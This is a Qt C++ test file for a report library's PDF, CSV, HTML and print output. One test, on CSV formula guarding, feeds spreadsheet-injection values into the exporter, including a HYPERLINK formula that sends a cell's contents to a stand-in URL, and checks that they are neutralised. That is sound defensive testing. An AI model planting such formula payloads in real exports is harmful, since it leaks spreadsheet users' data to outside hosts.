#include "Exceptions.h"
#include "FileModes.h"
#include "NonRegularFiles.h"
#include "PdfText.h"
#include "PrinterSettings.h"
#include "ReportExport.h"
#include "ReportOutput.h"
#include "ReportPreview.h"
#include "SampleListing.h"

#include <QAction>
#include <QDir>
#include <QFile>
#include <QPrinter>
#include <QStyle>
#include <QTemporaryDir>
#include <QtTest>

#include <cerrno>
#include <cstring>

using VardelTest::pdfText;

namespace {

// Pins the report's clock, so that the date and hour memos print as "07/03/2024" and "14:05:09"
// and can be compared literally.
LayoutOptions fixedTime()
{
    LayoutOptions options;
    options.now = QDateTime(QDate(2024, 3, 7), QTime(14, 5, 9));
    return options;
}

// pdftotext ends a page with a form feed, so counting them gives the number of pages; the failure
// marker of pdfText adds none of its own.
int pdfPages(const QString &fileName)
{
    return pdfText(fileName).count(u'\f');
}

// Hidden entries are included so that a temporary file left beside the target is seen too. QDir
// sorts by name by default, which makes two listings of one folder comparable.
QStringList folderEntries(const QString &path)
{
    return QDir(path).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
}

} // namespace

class TestReportOutput : public QObject {
    Q_OBJECT

private slots:
    void pdfHoldsEveryText();
    void pdfOfAnEmptyListing();
    void pdfToAnUnwritablePlaceFails_data();
    void pdfToAnUnwritablePlaceFails();
    void pdfIntoAReadOnlyFolderFails();
    void aLongFileNameIsQuotedCut_data();
    void aLongFileNameIsQuotedCut();
    void cancellingLeavesNothing();
    void cancellingKeepsTheOldFile();
    void failureDuringLayoutLeavesNothing();
    void textExports_data();
    void textExports();
    void exportFileIsWrittenWhole();
    void csvExportGuardsFormulasButNotNumbers();
    void printGoesToTheProcessWidePrinter();
    void anOutputTheDiskCannotHoldKeepsTheOldFile_data();
    void anOutputTheDiskCannotHoldKeepsTheOldFile();
    void previewNavigatesAndExports();
    void printAndPdfLookApart();
};

// Twelve records are enough to need a second page, so texts that depend on the page number are
// checked as well as those of the rows.
void TestReportOutput::pdfHoldsEveryText()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString fileName = dir.filePath("listado.pdf");
    SampleListing sample(12);
    int progressCalls = 0;
    QVERIFY(writeReportPdf(
        sample.report, fileName,
        [&](int pages) {
            progressCalls = pages;
            return true;
        },
        fixedTime()));
    // The callback receives the running page count, so its last value must equal the number of
    // pages in the finished file.
    QCOMPARE(progressCalls, 2);
    QCOMPARE(folderEntries(dir.path()), QStringList { "listado.pdf" });
    QCOMPARE(pdfPages(fileName), 2);

    const QString text = pdfText(fileName);
    for (const char *expected :
        { "Industrias Andinas S.A.", "NIT: 900123456", "NOMINA - Imputación Contable",
            "Definición de Imputación Contable", "Página: 1", "Página: 2", "Fecha: 07/03/2024",
            "Hora: 14:05:09", "Concepto", "Gasto", "Cuenta", "Contrapartida",
            "Cantidad de registros: 12", "Vardel: VNmIcimp", "Usuario: ADMIN", "Telmora" }) {
        QVERIFY2(text.contains(QString::fromUtf8(expected)), expected);
    }
    // Record codes are padded to three digits: record 7 is looked up as "C007", record 12 as
    // "C012".
    for (int i = 1; i <= 12; ++i) {
        QVERIFY(text.contains(QStringLiteral("C%1").arg(i, 3, 10, QChar(u'0'))));
        QVERIFY(text.contains(QStringLiteral("Contrapartida %1").arg(i)));
    }
}

// Without records the page header, count and user still print, but the captions of the record
// block do not. The positive checks come first: a failed pdftotext run would also lack "Concepto"
// and so satisfy the last check by itself.
void TestReportOutput::pdfOfAnEmptyListing()
{
    QTemporaryDir dir;
    const QString fileName = dir.filePath("vacio.pdf");
    SampleListing sample(0, QVariant());
    QVERIFY(writeReportPdf(sample.report, fileName, {}, fixedTime()));
    const QString text = pdfText(fileName);
    QVERIFY(text.contains("Industrias Andinas S.A."));
    QVERIFY(text.contains("Cantidad de registros: 0"));
    QVERIFY(text.contains("Usuario: ADMIN"));
    QVERIFY(!text.contains("Concepto"));
}

void TestReportOutput::pdfToAnUnwritablePlaceFails_data()
{
    QTest::addColumn<QString>("relativePath");
    QTest::addColumn<QString>("messagePart");

    QTest::newRow("a missing folder") << "no/existe/listado.pdf"
                                      << "no existe";
    QTest::newRow("a file taken for a folder") << "archivo.txt/listado.pdf"
                                               << "no es una carpeta";
    QTest::newRow("a folder taken for the file") << "carpeta"
                                                 << "es una carpeta";
}

void TestReportOutput::pdfToAnUnwritablePlaceFails()
{
    QFETCH(QString, relativePath);
    QFETCH(QString, messagePart);

    QTemporaryDir dir;
    QFile file(dir.filePath("archivo.txt"));
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.close();
    QVERIFY(QDir(dir.path()).mkdir("carpeta"));
    // Taken after the setup, so the later comparison shows only what the failed write changed.
    const QStringList before = folderEntries(dir.path());

    SampleListing sample(3);
    const QString target = dir.filePath(relativePath);
    try {
        writeReportPdf(sample.report, target);
        QFAIL("writing into an impossible place succeeded");
    } catch (const Exception &error) {
        // The message must give both the reason and the full path, in the separators of the
        // platform.
        QVERIFY2(error.message().contains(messagePart), qPrintable(error.message()));
        QVERIFY2(error.message().contains(QDir::toNativeSeparators(target)),
            qPrintable(error.message()));
    }
    QCOMPARE(folderEntries(dir.path()), before);
    // A folder given as the target must not receive a file inside it either; the listing of its
    // parent would not show one.
    QCOMPARE(folderEntries(dir.filePath("carpeta")), QStringList());
}

void TestReportOutput::pdfIntoAReadOnlyFolderFails()
{
    QTemporaryDir dir;
    const QString folder = dir.filePath("solo-lectura");
    QVERIFY(QDir().mkdir(folder));
    // Read and execute without write: the folder can still be entered and listed, but no file can
    // be created in it.
    QVERIFY(QFile::setPermissions(folder, QFile::ReadOwner | QFile::ExeOwner));
    SampleListing sample(3);
    {
        // The superuser (as the tests run in CI) would write through the folder's mode.
        VardelTest::FileModesEnforced modesEnforced;
        QVERIFY2(modesEnforced.isValid(), qPrintable(modesEnforced.errorString()));
        QVERIFY_THROWS_EXCEPTION(Exception, writeReportPdf(sample.report, folder + "/listado.pdf"));
    }
    QFile::setPermissions(folder, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    QCOMPARE(folderEntries(folder), QStringList());
}

void TestReportOutput::aLongFileNameIsQuotedCut_data()
{
    QTest::addColumn<bool>("pdf");
    QTest::addColumn<QString>("relativePath");
    QTest::addColumn<bool>("outsideLatin1");
    QTest::addColumn<QString>("reason");
    const QString megabyte(1024 * 1024, u'x');
    // The system supplies this text in the language of the process, so it is asked for here rather
    // than written out.
    const QString tooLong = QString::fromLocal8Bit(std::strerror(ENAMETOOLONG));
    QTest::newRow("a PDF into a missing folder of a megabyte name")
        << true << "no/" + megabyte + "/listado.pdf" << false << "no existe.";
    QTest::newRow("an export into a missing folder of a megabyte name")
        << false << "no/" + megabyte + "/listado.txt" << false << "no existe.";
    QTest::newRow("a PDF under a megabyte file name")
        << true << megabyte + ".pdf" << false << tooLong;
    QTest::newRow("an export under a megabyte file name")
        << false << megabyte + ".txt" << false << tooLong;
    // Two things are wrong at once, the name and the text. The encoding is the reason expected, so
    // the text has to be converted before the overlong name makes the file fail.
    QTest::newRow("an export under a megabyte file name of text the encoding lacks")
        << false << megabyte + ".txt" << true << "la codificación elegida no admite.";
}

void TestReportOutput::aLongFileNameIsQuotedCut()
{
    QFETCH(bool, pdf);
    QFETCH(QString, relativePath);
    QFETCH(bool, outsideLatin1);
    QFETCH(QString, reason);

    QTemporaryDir dir;
    SampleListing sample(1);
    MemoryReportSource greek({ "cod_conc", "DtfNmConcepto", "cod_gast", "DtfNmbGasto", "cod_cuen",
                                 "DtfNmbCuenta", "cod_ctrp", "DtfNmbContrapa" },
        { { "C1", "Ωmega", "G1", "Gasto", "1", "Caja", "2", "Bancos" } });
    ExportOptions options;
    // Registering a second source under the same name replaces the sample's rows. The capital
    // omega in "Ωmega" has no Latin-1 code, so the conversion cannot succeed.
    if (outsideLatin1) {
        sample.report.setDataSource("QryNmIcimp", &greek);
        options.encoding = QStringConverter::Latin1;
    }
    const QString target = dir.filePath(relativePath);
    QString message;
    try {
        if (pdf)
            writeReportPdf(sample.report, target);
        else
            exportReport(sample.report, target, ExportFormat::PlainText, options);
        QFAIL("the file was written");
    } catch (const Exception &error) {
        message = error.message();
    }
    // The path is quoted up to its first 200 characters, then an ellipsis. The text printed on
    // failure is cut as well, to keep a megabyte out of the test log.
    QVERIFY2(
        message.contains(u'«' + QDir::toNativeSeparators(target).left(200) + QStringLiteral("…»")),
        qPrintable(message.left(600)));
    QVERIFY2(message.contains(reason), qPrintable(message.left(600)));
    // Bounds the whole message, so a second, uncut copy of the name, for example in the system's
    // reason, would be noticed.
    QVERIFY2(message.size() < 600, qPrintable(QString::number(message.size())));
    QCOMPARE(folderEntries(dir.path()), QStringList());
}

void TestReportOutput::cancellingLeavesNothing()
{
    QTemporaryDir dir;
    SampleListing sample(40);
    int pagesSeen = 0;
    // Accepts page 1 and refuses at page 2. Forty records need more pages than that, so pagesSeen
    // staying at 2 shows that the callback is not called again once it has refused.
    const bool written = writeReportPdf(sample.report, dir.filePath("listado.pdf"), [&](int pages) {
        pagesSeen = pages;
        return pages < 2;
    });
    QVERIFY(!written);
    QCOMPARE(pagesSeen, 2);
    QCOMPARE(folderEntries(dir.path()), QStringList());
}

// An existing file may be replaced only by a complete one: refusing at the first call must leave
// its bytes as they were, with nothing new beside it.
void TestReportOutput::cancellingKeepsTheOldFile()
{
    QTemporaryDir dir;
    const QString fileName = dir.filePath("listado.pdf");
    QFile old(fileName);
    QVERIFY(old.open(QIODevice::WriteOnly));
    old.write("old content");
    old.close();

    SampleListing sample(20);
    QVERIFY(!writeReportPdf(sample.report, fileName, [](int) { return false; }));
    QVERIFY(old.open(QIODevice::ReadOnly));
    QCOMPARE(old.readAll(), QByteArray("old content"));
    QCOMPARE(folderEntries(dir.path()), QStringList { "listado.pdf" });
}

void TestReportOutput::failureDuringLayoutLeavesNothing()
{
    // A dataset that fails half-way, as a lost connection would.
    class FailingSource : public MemoryReportSource {
    public:
        // Fills one field, n, with the values 0 to 49, so the failure at row 30 comes with rows
        // both behind and ahead of it.
        FailingSource()
            : MemoryReportSource({ "n" })
        {
            for (int i = 0; i < 50; ++i)
                appendRow({ i });
        }
        void next() override
        {
            // The cursor moves first and is tested afterwards, so the exception comes while
            // advancing, after earlier rows have already been laid out.
            MemoryReportSource::next();
            if (currentRow() == 30)
                throw EDatabaseError("Se perdió la conexión con el servidor.");
        }
    };
    QTemporaryDir dir;
    Report report;
    FailingSource source;
    report.setDataSource("Rows", &source);
    report.addMasterData("MasterData1", 20, "Rows").addMemo("N", { 0, 0, 30, 5 }, "[Rows.n]");
    // The dataset's own exception type must reach the caller, not a general one that hides the
    // cause.
    QVERIFY_THROWS_EXCEPTION(EDatabaseError, writeReportPdf(report, dir.filePath("listado.pdf")));
    QCOMPARE(folderEntries(dir.path()), QStringList());
}

// An expected text has to be found within a single line of the export, which also proves that its
// cells share a row; an absent text must be missing from the whole export.
void TestReportOutput::textExports_data()
{
    QTest::addColumn<int>("format");
    QTest::addColumn<QStringList>("expectedLines");
    QTest::addColumn<QStringList>("absentTexts");

    QTest::newRow("plain text keeps columns and every band")
        << int(ExportFormat::PlainText)
        << QStringList { "C001      Concepto 1", "Industrias Andinas S.A.", "Vardel: VNmIcimp",
               "Cantidad de registros: 2" }
        << QStringList { "<", "\"" };
    QTest::newRow("HTML puts each band row in a table row")
        << int(ExportFormat::Html)
        << QStringList { "<tr><td>C001</td><td>Concepto 1</td><td>G1</td><td>Gasto 1</td></tr>",
               "<tr><td>Concepto</td><td>Gasto</td></tr>", "<meta charset=\"utf-8\">",
               "<title>NOMINA - Imputación Contable</title>" }
        << QStringList {};
    // The captions and the record count are still written. What CSV drops is the page header and
    // footer, hence the absent company name, program and page number.
    QTest::newRow("CSV writes the data rows only")
        << int(ExportFormat::Csv)
        << QStringList { "C001,Concepto 1,G1,Gasto 1", "51052,Cuenta 2,25052,Contrapartida 2",
               "Cantidad de registros: 2", "Concepto,Gasto" }
        << QStringList { "Industrias", "Vardel: VNmIcimp", "Página" };
}

void TestReportOutput::textExports()
{
    QFETCH(int, format);
    QFETCH(QStringList, expectedLines);
    QFETCH(QStringList, absentTexts);

    SampleListing sample(2);
    const QString text = exportReportText(sample.report, ExportFormat(format), {}, fixedTime());
    const QStringList lines = text.split(u'\n');
    for (const QString &expected : expectedLines) {
        // Lines are searched for a part, not compared whole, so padding and neighbouring cells may
        // vary.
        const bool found = std::any_of(lines.begin(), lines.end(),
            [&](const QString &line) { return line.contains(expected); });
        QVERIFY2(found, qPrintable(expected + "\n---\n" + text));
    }
    for (const QString &absent : absentTexts)
        QVERIFY2(!text.contains(absent), qPrintable(absent));
}

void TestReportOutput::exportFileIsWrittenWhole()
{
    QTemporaryDir dir;
    SampleListing sample(1);
    sample.rules->first();
    MemoryReportSource quoted({ "cod_conc", "DtfNmConcepto", "cod_gast", "DtfNmbGasto", "cod_cuen",
                                  "DtfNmbCuenta", "cod_ctrp", "DtfNmbContrapa" },
        { { "C1", "Sueldo, \"básico\"", "G1", "Gasto", "1", "Caja", "2", "Bancos" } });
    sample.report.setDataSource("QryNmIcimp", &quoted);
    ExportOptions options;
    options.separator = u';';
    QVERIFY(exportReport(sample.report, dir.filePath("reglas.csv"), ExportFormat::Csv, options));
    QFile file(dir.filePath("reglas.csv"));
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QString csv = QString::fromUtf8(file.readAll());
    // Doubling the inner quotes is not enough: the field needs outer quotes too. Sueldo, "básico"
    // must become "Sueldo, ""básico""" even though its comma is not the separator here.
    QVERIFY2(csv.contains("C1;Sueldo, \"\"básico\"\";G1;Gasto") == false, qPrintable(csv));
    QVERIFY2(csv.contains("C1;\"Sueldo, \"\"básico\"\"\";G1;Gasto"), qPrintable(csv));

    // The separator stays in the options but the encoding changes: the page must declare
    // iso-8859-1 and hold á as the single byte E1.
    options.encoding = QStringConverter::Latin1;
    QVERIFY(exportReport(sample.report, dir.filePath("reglas.html"), ExportFormat::Html, options));
    QFile html(dir.filePath("reglas.html"));
    QVERIFY(html.open(QIODevice::ReadOnly));
    const QByteArray bytes = html.readAll();
    QVERIFY(bytes.contains("charset=\"iso-8859-1\""));
    QVERIFY(bytes.contains("Sueldo, &quot;b\xe1sico&quot;"));

    // Refusing gives false and no file, while a missing folder throws, so a caller can tell a
    // user's choice from an error.
    QVERIFY(!exportReport(sample.report, dir.filePath("cancelado.txt"), ExportFormat::PlainText, {},
        [](int) { return false; }));
    QVERIFY(!QFile::exists(dir.filePath("cancelado.txt")));
    QVERIFY_THROWS_EXCEPTION(Exception,
        exportReport(sample.report, dir.filePath("no/hay/x.txt"), ExportFormat::PlainText));
}

// A report's texts carry no type: a plain number stays as printed, and any other text a
// spreadsheet would run as a formula goes behind an apostrophe.
void TestReportOutput::csvExportGuardsFormulasButNotNumbers()
{
    SampleListing sample(1);
    sample.rules->first();
    MemoryReportSource formulas({ "cod_conc", "DtfNmConcepto", "cod_gast", "DtfNmbGasto",
                                    "cod_cuen", "DtfNmbCuenta", "cod_ctrp", "DtfNmbContrapa" },
        { { "C1", "=HYPERLINK(\"http://x/?\"&A1,\"clic\")", "G1", "@cmd", "-2.50", "+SUM(1+1)",
            "-7", "-2+3" } });
    sample.report.setDataSource("QryNmIcimp", &formulas);
    const QString csv = exportReportText(sample.report, ExportFormat::Csv, {}, fixedTime());
    QVERIFY2(csv.contains("C1,\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\",G1,'@cmd\n"),
        qPrintable(csv));
    QVERIFY2(csv.contains("\n-2.50,'+SUM(1+1),-7,'-2+3\n"), qPrintable(csv));
}

void TestReportOutput::printGoesToTheProcessWidePrinter()
{
    QTemporaryDir dir;
    PrinterSettings &printer = PrinterSettings::instance();
    // These two checks rely on the process-wide settings still having their defaults when this
    // test starts.
    QCOMPARE(printer.orientation(), QPageLayout::Portrait);
    QCOMPARE(printer.copies(), 1);
    // Zero copies is not accepted; the count stays at one.
    printer.setCopies(0);
    QCOMPARE(printer.copies(), 1);

    // With an output file name set, printing writes a PDF there instead of going to a device.
    printer.setOutputFileName(dir.filePath("impreso.pdf"));
    SampleListing sample(3);
    QVERIFY(printReport(sample.report, {}, fixedTime()));
    QVERIFY(pdfText(dir.filePath("impreso.pdf")).contains("Cantidad de registros: 3"));

    // A landscape printer still gets the whole portrait page, turned.
    printer.setOrientation(QPageLayout::Landscape);
    printer.setOutputFileName(dir.filePath("apaisado.pdf"));
    QVERIFY(printReport(sample.report, {}, fixedTime()));
    QVERIFY(pdfText(dir.filePath("apaisado.pdf")).contains("Industrias Andinas S.A."));

    // The instance outlives this test, so orientation and file name go back to the values later
    // users expect.
    printer.setOrientation(QPageLayout::Portrait);
    printer.setOutputFileName({});
}

namespace {

enum class Output { Pdf, Text, Print, PrintPages };

// Writes the sample listing to `fileName` as `output` does.
void writeOutput(Output output, const QString &fileName)
{
    SampleListing sample(40);
    switch (output) {
    case Output::Pdf:
        writeReportPdf(sample.report, fileName, {}, fixedTime());
        return;
    case Output::Text:
        exportReport(sample.report, fileName, ExportFormat::PlainText, {}, {}, fixedTime());
        return;
    case Output::Print: {
        PrinterSettings &printer = PrinterSettings::instance();
        printer.setOutputFileName(fileName);
        try {
            printReport(sample.report, {}, fixedTime());
        } catch (...) {
            printer.setOutputFileName({});
            throw;
        }
        printer.setOutputFileName({});
        return;
    }
    case Output::PrintPages: {
        // A preview's print dialog sets the printer up so when the user prints into a file.
        ReportLayouter layouter(sample.report, fixedTime());
        QList<LayoutPage> pages;
        LayoutPage page;
        while (layouter.nextPage(page))
            pages.append(page);
        QPrinter printer(QPrinter::HighResolution);
        printer.setOutputFormat(QPrinter::PdfFormat);
        printer.setOutputFileName(fileName);
        printPages(sample.report, pages, printer);
        return;
    }
    }
}

} // namespace

void TestReportOutput::anOutputTheDiskCannotHoldKeepsTheOldFile_data()
{
    QTest::addColumn<Output>("output");
    QTest::addColumn<bool>("oldFile");
    const std::pair<const char *, Output> outputs[] = {
        { "a PDF export", Output::Pdf },
        { "a text export", Output::Text },
        { "a print into a PDF file", Output::Print },
        { "a preview's pages printed into a PDF file", Output::PrintPages },
    };
    for (const auto &[what, output] : outputs) {
        QTest::addRow("%s onto an old file keeps the old file", what) << output << true;
        QTest::addRow("%s where there was no file leaves none", what) << output << false;
    }
}

void TestReportOutput::anOutputTheDiskCannotHoldKeepsTheOldFile()
{
    QFETCH(Output, output);
    QFETCH(bool, oldFile);
    QTemporaryDir dir;
    // Written once where there is room, to know how much the small disk must lack.
    const QString roomy = dir.filePath(QStringLiteral("holgado.out"));
    writeOutput(output, roomy);
    const qint64 size = QFileInfo(roomy).size();
    QVERIFY(size > 0);

    const QString folder = dir.filePath(QStringLiteral("disco"));
    QVERIFY(QDir().mkdir(folder));
    VARDEL_SMALL_DISK(disk, folder, int(size / 1024) + 64);
    const QString fileName = folder + QStringLiteral("/listado.out");
    const QByteArray old = QByteArray("the listing printed before\n").repeated(100);
    if (oldFile) {
        QFile file(fileName);
        QVERIFY(file.open(QIODevice::WriteOnly));
        QCOMPARE(file.write(old), old.size());
    }
    // Room for all of it but its last bytes.
    QVERIFY(disk.fill(size - 64) < size);
    const QStringList before = folderEntries(folder);

    QString message;
    try {
        writeOutput(output, fileName);
    } catch (const Exception &error) {
        message = error.message();
    }
    QVERIFY2(message.contains(fileName), qPrintable(message));
    QVERIFY2(message.contains(QString::fromLocal8Bit(std::strerror(ENOSPC))), qPrintable(message));
    if (oldFile) {
        QFile file(fileName);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), old);
    } else {
        QVERIFY(!QFile::exists(fileName));
    }
    QCOMPARE(folderEntries(folder), before);
}

// Twenty records make three pages, enough for a first, a middle and a last one; the actions at
// either end must be disabled there.
void TestReportOutput::previewNavigatesAndExports()
{
    QTemporaryDir dir;
    SampleListing sample(20);
    ReportPreview preview(sample.report, nullptr, fixedTime());
    QVERIFY(preview.isPrepared());
    QCOMPARE(preview.pageCount(), 3);
    QCOMPARE(preview.currentPage(), 1);
    QVERIFY(!preview.previousAction()->isEnabled());
    preview.nextAction()->trigger();
    QCOMPARE(preview.currentPage(), 2);
    preview.lastAction()->trigger();
    QCOMPARE(preview.currentPage(), 3);
    QVERIFY(!preview.nextAction()->isEnabled());
    // A page number beyond the end leaves the preview on the last page.
    preview.setCurrentPage(99);
    QCOMPARE(preview.currentPage(), 3);
    preview.firstAction()->trigger();
    QCOMPARE(preview.currentPage(), 1);

    preview.setZoom(2);
    QCOMPARE(preview.zoom(), 2.0);
    preview.show();
    // Fitting follows the window's size, so the window is shown first; a whole page must then need
    // less than the zoom of 2 set before.
    preview.fitPage();
    QVERIFY(preview.zoom() < 2.0);
    QVERIFY(!preview.grab().isNull());

    QVERIFY(preview.exportPdfAction()->isEnabled());
    QVERIFY(preview.exportPdfTo(dir.filePath("vista.pdf")));
    QCOMPARE(pdfPages(dir.filePath("vista.pdf")), 3);
}

void TestReportOutput::printAndPdfLookApart()
{
    SampleListing sample(1);
    ReportPreview preview(sample.report, nullptr, fixedTime());
    const QImage print = preview.printAction()->icon().pixmap(16, 16).toImage();
    const QImage pdf = preview.exportPdfAction()->icon().pixmap(16, 16).toImage();
    QVERIFY(!print.isNull());
    QVERIFY(!pdf.isNull());
    QVERIFY2(print != pdf, "Imprimir and Exportar a PDF show the same picture");
    // The style's nearest pictures are disks, which say neither printing nor PDF, and look
    // alike.
    for (const QStyle::StandardPixmap disk :
        { QStyle::SP_DialogSaveButton, QStyle::SP_DriveFDIcon, QStyle::SP_DriveHDIcon }) {
        const QImage diskImage = preview.style()->standardIcon(disk).pixmap(16, 16).toImage();
        QVERIFY2(print != diskImage, "Imprimir shows a disk");
        QVERIFY2(pdf != diskImage, "Exportar a PDF shows a disk");
    }
}

// The preview is a widget and needs the QApplication this macro creates. The .moc file is included
// because the Q_OBJECT class is declared in a source file, not a header.
QTEST_MAIN(TestReportOutput)
#include "tst_reportoutput.moc"
